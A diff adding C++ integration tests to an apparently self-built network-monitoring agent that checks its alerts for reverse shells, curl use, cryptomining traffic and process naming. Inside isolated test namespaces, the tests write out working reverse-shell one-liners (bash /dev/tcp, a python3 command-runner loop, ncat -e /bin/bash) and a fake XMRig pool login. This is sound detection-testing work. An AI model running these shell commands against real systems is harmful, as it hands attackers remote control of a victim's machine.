@@ -15,6 +15,9 @@
 #include <filesystem>
 #include <fstream>
 #include <functional>
+#include <map>
+#include <memory>
+#include <set>
 #include <string>
 #include <thread>
 #include <vector>
@@ -27,6 +30,7 @@
 
 #include "db/sqlite.hpp"
 #include "support/agent_process.hpp"
+#include "support/child_process.hpp"
 #include "support/netns.hpp"
 #include "support/paths.hpp"
 #include "support/wait.hpp"
@@ -403,6 +407,286 @@ TEST(OwnersAgent, AReusedLocalPortIsNotNamedAfterItsFormerOwner) {
     const auto second_rows = named(9101);
     ASSERT_EQ(second_rows.size(), 1u) << "the second program's flows carry several names";
     EXPECT_EQ(second_rows.front()[0], "second-owner");
+}
+
+// A TCP port that `address` answers on, reached from inside `ns` (the other side of the pair: the
+// peer's loopback is down): true once a connection is taken.
+bool answers(const std::string& ns, const char* address, unsigned short port) {
+    return test::wait_until(
+        [&] {
+            bool taken = false;
+            test::run_in_named_netns(ns, [&] {
+                asio::io_context io;
+                asio::ip::tcp::socket s(io);
+                boost::system::error_code ec;
+                s.connect({asio::ip::make_address(address), port}, ec);
+                taken = !ec;
+            });
+            return taken;
+        },
+        30s, 20ms);
+}
+
+// A program started in a namespace, killed with its group when the test ends.
+std::unique_ptr<test::ChildProcess> start_in(const std::string& ns, std::vector<std::string> argv) {
+    argv.insert(argv.begin(), {"/usr/bin/ip", "netns", "exec", ns});
+    return std::make_unique<test::ChildProcess>(std::move(argv));
+}
+
+std::multiset<std::string> joined(const std::vector<std::vector<std::string>>& rows) {
+    std::multiset<std::string> out;
+    for (const auto& row : rows) {
+        std::string line;
+        for (const auto& field : row) line += (line.empty() ? "" : "|") + field;
+        out.insert(line);
+    }
+    return out;
+}
+
+// Reverse shells by the real programs, as a user meets them: bash's own /dev/tcp, a python3 that
+// runs what its peer sends, and a copy of bash named bash.exe each give one critical alert named as
+// the process is; curl to a public address is a system tool's use, once per address; ncat running
+// bash on a mining port is that port's use, since ncat, not bash, connected.
+TEST(OwnersAgent, RealShellsAndSystemToolsAreReportedAsTheyAreNamed) {
+    std::string why;
+    if (!needs_root(why)) GTEST_SKIP() << why;
+    for (const char* tool : {"/usr/bin/curl", "/bin/bash", "/usr/bin/python3", "/usr/bin/ncat"})
+        if (::access(tool, X_OK) != 0) GTEST_SKIP() << "needs " << tool;
+    AgentAndPeer net(false);
+    if (!net.ok) GTEST_SKIP() << "could not build the namespaces";
+    test::TempDir dir;
+    const auto copy = dir.path() / "bash.exe";
+    std::filesystem::copy_file("/bin/bash", copy);
+
+    // Each shell's peer sends it one command and closes once the shell has spoken.
+    PeerListener bash_peer(net.peer, 4445, 500ms, "id\nexit 0\n");
+    PeerListener python_peer(net.peer, 6667, 500ms, "id\n");
+    PeerListener copy_peer(net.peer, 6666, 500ms, "");
+    PeerListener web_peer(net.peer, 8080, 0ms, "HTTP/1.0 200 OK\r\nContent-Length: 2\r\n\r\nok");
+    // ncat's bash waits for a command that never comes, until ncat is stopped.
+    PeerListener ncat_peer(net.peer, 4444, 0ms, "");
+    ASSERT_TRUE(bash_peer.ok() && python_peer.ok() && copy_peer.ok() && web_peer.ok() && ncat_peer.ok());
+    test::AgentProcess agent({dir.path(), {{"NO_COLOR", "1"}}, true, net.agent});
+    ASSERT_TRUE(agent.wait_for_output("✅ Capture prête sur interface", 120s))
+        << agent.stdout_text() << agent.stderr_text();
+    // Every packet reaches the sampled detectors, so the mining port's hits add up at once.
+    ASSERT_TRUE(set_analysis_level(net.agent, "high"));
+
+    struct Case {
+        const char* what;
+        std::string command;
+    };
+    const Case cases[] = {
+        {"bash", "exec /bin/bash -c 'bash -i >& /dev/tcp/198.18.0.2/4445 0>&1' 2>/dev/null"},
+        {"python3",
+         "/usr/bin/python3 -c \"import socket, subprocess\n"
+         "s = socket.create_connection(('198.18.0.2', 6667))\n"
+         "s.sendall(b'ready\\n')\n"
+         "try:\n"
+         "    for line in s.makefile():\n"
+         "        s.sendall(subprocess.run(line.split(), capture_output=True).stdout)\n"
+         "except OSError:\n"
+         "    pass\n\""},
+        {"bash.exe",
+         "'" + copy.string() + "' -c 'exec 3<>/dev/tcp/198.18.0.2/6666; echo id >&3; read -t 3 -u 3 x; true'"},
+        {"curl twice",
+         "curl -s -o /dev/null --max-time 10 http://198.18.0.2:8080/ && "
+         "curl -s -o /dev/null --max-time 10 http://198.18.0.2:8080/"},
+        {"ncat -e bash", "timeout 3 ncat -e /bin/bash 198.18.0.2 4444"},
+    };
+    // What each shell's peer does to it once it has closed is of no concern here: only its alerts are.
+    for (const Case& c : cases) EXPECT_NE(run_in(net.agent, c.command), -1) << c.what;
+    ASSERT_TRUE(agent.wait_for_output("Behavioral alert [cryptomining/high]", 10s)) << agent.stdout_text();
+
+    ::kill(agent.pid(), SIGTERM);
+    ASSERT_EQ(agent.wait_exit(30s), std::optional<int>(0)) << agent.stdout_text() << agent.stderr_text();
+    const auto db = dir.path() / "corvantide.db";
+    const auto alerts = [&](const std::string& category) {
+        return joined(query(
+            db, "SELECT process_name, severity, dst_port FROM threat_alerts WHERE category = '" + category + "'"));
+    };
+    EXPECT_EQ(alerts("reverse_shell"),
+              (std::multiset<std::string>{"bash|critical|4445", "python3|critical|6667", "bash.exe|critical|6666"}))
+        << agent.stdout_text();
+    EXPECT_EQ(alerts("living_off_the_land"), std::multiset<std::string>{"curl|medium|8080"});
+    EXPECT_EQ(joined(query(db, "SELECT process_name, threat_name FROM threat_alerts WHERE category = 'cryptomining'")),
+              std::multiset<std::string>{"ncat|Cryptomining suspect: ncat -> 198.18.0.2:4444 (port:4444)"});
+}
+
+// A person's everyday traffic (a large download, package fetches from a mirror's pool, ssh both
+// ways) carries mining words only by chance, in binary data and web paths: no mining alert. Pool
+// talk in text still gives one at once: a stratum login to a pool port, and the word to any port,
+// at the default analysis level.
+TEST(OwnersAgent, OrdinaryTrafficNamesNoMiningButPoolTalkStillDoes) {
+    std::string why;
+    if (!needs_root(why)) GTEST_SKIP() << why;
+    for (const char* tool : {"/usr/bin/curl", "/usr/bin/python3", "/usr/bin/ssh", "/usr/sbin/sshd",
+                             "/usr/bin/ssh-keygen", "/usr/bin/ncat"})
+        if (::access(tool, X_OK) != 0) GTEST_SKIP() << "needs " << tool;
+    AgentAndPeer net(false);
+    if (!net.ok) GTEST_SKIP() << "could not build the namespaces";
+    test::TempDir dir;
+
+    // A mirror: one large random file and packages under debian/pool.
+    const auto site = dir.path() / "site";
+    const auto pool = site / "debian/pool/main/c/corvantide-test";
+    std::filesystem::create_directories(pool);
+    ASSERT_EQ(run_in(net.agent, "head -c 200M /dev/urandom > '" + (site / "big.iso").string() + "'"), 0);
+    for (int i = 0; i < 40; ++i) {
+        ASSERT_EQ(
+            run_in(net.agent, "head -c 300K /dev/urandom > '" +
+                                  (pool / ("corvantide-test_" + std::to_string(i) + "_amd64.deb")).string() + "'"),
+            0);
+    }
+    auto mirror = start_in(net.peer, {"/usr/bin/python3", "-m", "http.server", "--bind", kPeerAddress, "--directory",
+                                      site.string(), "80"});
+
+    // An sshd on each side, with keys and settings of the test's own.
+    const auto keys = dir.path() / "ssh";
+    std::filesystem::create_directories(keys);
+    const std::string k = keys.string();
+    ASSERT_EQ(
+        run_in(net.agent, "ssh-keygen -q -t ed25519 -N '' -f '" + k + "/host' && ssh-keygen -q -t ed25519 -N '' -f '" +
+                              k + "/user' && cp '" + k + "/user.pub' '" + k + "/authorized_keys'"),
+        0);
+    std::ofstream(keys / "sshd_config") << "Port 2222\nHostKey " << k << "/host\nAuthorizedKeysFile " << k
+                                        << "/authorized_keys\nPermitRootLogin yes\nPasswordAuthentication no\n"
+                                           "UsePAM no\nStrictModes no\nPidFile none\n";
+    std::filesystem::create_directories("/run/sshd");
+    auto sshd_peer = start_in(net.peer, {"/usr/sbin/sshd", "-D", "-e", "-f", k + "/sshd_config"});
+    auto sshd_agent = start_in(net.agent, {"/usr/sbin/sshd", "-D", "-e", "-f", k + "/sshd_config"});
+    auto pool_sink = start_in(net.peer, {"/usr/bin/ncat", "-l", "-k", "--recv-only", kPeerAddress, "3333"});
+    auto text_sink = start_in(net.peer, {"/usr/bin/ncat", "-l", "-k", "--recv-only", kPeerAddress, "9300"});
+    ASSERT_TRUE(answers(net.agent, kPeerAddress, 80) && answers(net.agent, kPeerAddress, 2222) &&
+                answers(net.peer, kAgentAddress, 2222) && answers(net.agent, kPeerAddress, 3333) &&
+                answers(net.agent, kPeerAddress, 9300));
+
+    test::AgentProcess agent({dir.path(), {{"NO_COLOR", "1"}}, true, net.agent});
+    ASSERT_TRUE(agent.wait_for_output("✅ Capture prête sur interface", 120s))
+        << agent.stdout_text() << agent.stderr_text();
+    // Every packet reaches the mining words' test, not one in ten.
+    ASSERT_TRUE(set_analysis_level(net.agent, "high"));
+
+    const std::string ssh =
+        "ssh -q -F /dev/null -i '" + k +
+        "/user' -p 2222 -o StrictHostKeyChecking=no -o UserKnownHostsFile=/dev/null -o BatchMode=yes ";
+    const std::string everyday[] = {
+        "curl -sf -o /dev/null http://198.18.0.2/big.iso",
+        "for i in $(seq 0 39); do curl -sf -o /dev/null "
+        "http://198.18.0.2/debian/pool/main/c/corvantide-test/corvantide-test_${i}_amd64.deb || exit 1; done",
+        "head -c 8M /dev/urandom | " + ssh + "root@198.18.0.2 'cat > /dev/null'",
+        ssh + "root@198.18.0.2 'head -c 8M /dev/urandom' > /dev/null",
+    };
+    for (const auto& command : everyday) EXPECT_EQ(run_in(net.agent, command), 0) << command;
+    EXPECT_EQ(test::run_program({"ip", "netns", "exec", net.peer, "/bin/sh", "-c",
+                                 "head -c 8M /dev/urandom | " + ssh + "root@198.18.0.1 'cat > /dev/null'"}),
+              0);
+
+    // The default level samples one packet in ten: lines sent three at a time, a hundred times.
+    ASSERT_TRUE(set_analysis_level(net.agent, "medium"));
+    const auto send_lines = [&](unsigned short port, const std::string& line) {
+        return run_in(net.agent,
+                      "/usr/bin/python3 -c \"import socket, time\n"
+                      "s = socket.create_connection(('198.18.0.2', " +
+                          std::to_string(port) +
+                          "))\n"
+                          "s.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)\n"
+                          "for i in range(100):\n"
+                          "    for j in range(3):\n"
+                          "        s.sendall(b'" +
+                          line +
+                          "\\n')\n"
+                          "    time.sleep(0.005)\n\"");
+    };
+    EXPECT_EQ(send_lines(3333, R"({\"id\":1,\"method\":\"login\",\"params\":{\"login\":\"w\",\"pass\":\"x\",)"
+                               R"(\"agent\":\"XMRig/6.21.0\"}})"),
+              0);
+    EXPECT_EQ(send_lines(9300, "STRATUM"), 0);
+    ASSERT_TRUE(agent.wait_for_output("(payload:stratum)", 10s)) << agent.stdout_text();
+
+    ::kill(agent.pid(), SIGTERM);
+    ASSERT_EQ(agent.wait_exit(30s), std::optional<int>(0)) << agent.stdout_text() << agent.stderr_text();
+    const auto db = dir.path() / "corvantide.db";
+    // One alert per pool and peer: on the pool's port, the port's hits may add up to five before a
+    // sampled packet shows the login, and the port's alert then stands for both.
+    const auto mining = joined(
+        query(db, "SELECT dst_port, threat_name FROM threat_alerts WHERE category = 'cryptomining'"));
+    const std::multiset<std::string> by_login{
+        "3333|Cryptomining suspect: python3 -> 198.18.0.2:3333 (payload:xmr)",
+        "9300|Cryptomining suspect: python3 -> 198.18.0.2:9300 (payload:stratum)"};
+    const std::multiset<std::string> by_port{"3333|Cryptomining suspect: python3 -> 198.18.0.2:3333 (port:3333)",
+                                             "9300|Cryptomining suspect: python3 -> 198.18.0.2:9300 (payload:stratum)"};
+    EXPECT_TRUE(mining == by_login || mining == by_port) << ::testing::PrintToString(mining) << agent.stdout_text();
+    EXPECT_EQ(joined(query(db,
+                           "SELECT category, process_name, dst_port FROM threat_alerts WHERE severity IN ('high', "
+                           "'critical') AND dst_port NOT IN (3333, 9300)")),
+              std::multiset<std::string>{})
+        << "the everyday traffic raised high alerts (the pool client, a python3, is a shell on odd ports)";
+}
+
+// One process, one name, on the connect-time path and on the socket tables alike: a python3
+// started through its link (its short name python3, its file python3.11), a program whose long name
+// the kernel cut, and a query sent by a resolver's worker thread that has a name of its own.
+TEST(OwnersAgent, EachProcessKeepsOneNameOnEveryPath) {
+    std::string why;
+    if (!needs_root(why)) GTEST_SKIP() << why;
+    if (::access("/usr/bin/python3", X_OK) != 0 || ::access("/usr/bin/dig", X_OK) != 0 ||
+        ::access("/usr/bin/ncat", X_OK) != 0)
+        GTEST_SKIP() << "needs python3, dig and ncat";
+    for (const char* ebpf : {"on", "off"}) {
+        SCOPED_TRACE(std::string("eBPF records: ") + ebpf);
+        AgentAndPeer net(false);
+        if (!net.ok) GTEST_SKIP() << "could not build the namespaces";
+        test::TempDir dir;
+        const auto long_named = dir.path() / "corvantide-long-named-client";
+        std::filesystem::copy_file(std::filesystem::canonical("/usr/bin/python3"), long_named);
+        PeerListener peer(net.peer, 9100, 0ms, "ok");
+        PeerListener other(net.peer, 9101, 0ms, "ok");
+        ASSERT_TRUE(peer.ok() && other.ok());
+        auto resolver = start_in(net.peer, {"/usr/bin/ncat", "-u", "-l", "--recv-only", kPeerAddress, "53"});
+        std::map<std::string, std::string> env{{"NO_COLOR", "1"}};
+        if (std::string(ebpf) == "off") env["CORVANTIDE_EBPF"] = "off";
+        test::AgentProcess agent({dir.path(), env, true, net.agent});
+        ASSERT_TRUE(agent.wait_for_output("✅ Capture prête sur interface", 120s))
+            << agent.stdout_text() << agent.stderr_text();
+
+        // Connections one after the other for two seconds, each kept open until the end, so the
+        // socket tables list them too, and the process monitor meets each client while it runs.
+        const auto client = [&](const std::string& program, int port) {
+            return run_in(net.agent, "'" + program +
+                                         "' -c \"import socket, time\n"
+                                         "kept = []\n"
+                                         "end = time.time() + 2\n"
+                                         "while time.time() < end:\n"
+                                         "    c = socket.create_connection(('198.18.0.2', " +
+                                         std::to_string(port) +
+                                         "))\n"
+                                         "    c.sendall(b'x')\n"
+                                         "    kept.append(c)\n"
+                                         "    time.sleep(0.05)\n"
+                                         "time.sleep(0.5)\n\"");
+        };
+        EXPECT_EQ(client("/usr/bin/python3", 9100), 0);
+        EXPECT_EQ(client(long_named.string(), 9101), 0);
+        // dig sends from a worker thread named isc-net-0000; the peer takes the query and never
+        // answers, so dig waits its second.
+        EXPECT_EQ(run_in(net.agent, "dig +tries=1 +time=1 @198.18.0.2 corvantide.example > /dev/null; true"), 0);
+
+        ::kill(agent.pid(), SIGTERM);
+        ASSERT_EQ(agent.wait_exit(30s), std::optional<int>(0)) << agent.stdout_text() << agent.stderr_text();
+        const auto db = dir.path() / "corvantide.db";
+        const auto names = [&](int port) {
+            return joined(query(db, "SELECT DISTINCT process_name FROM connections WHERE dst_port = " +
+                                        std::to_string(port) + " OR src_port = " + std::to_string(port)));
+        };
+        EXPECT_EQ(names(9100), std::multiset<std::string>{"python3"});
+        EXPECT_EQ(names(9101), std::multiset<std::string>{"corvantide-long-named-client"});
+        EXPECT_EQ(joined(query(db,
+                               "SELECT process_name FROM app_stats WHERE process_name LIKE 'python3%' OR "
+                               "process_name LIKE 'corvantide-%' OR process_name IN ('dig', 'isc-net-0000')")),
+                  (std::multiset<std::string>{"python3", "corvantide-long-named-client", "dig"}))
+            << agent.stdout_text();
+    }
 }
 
 }  // namespace
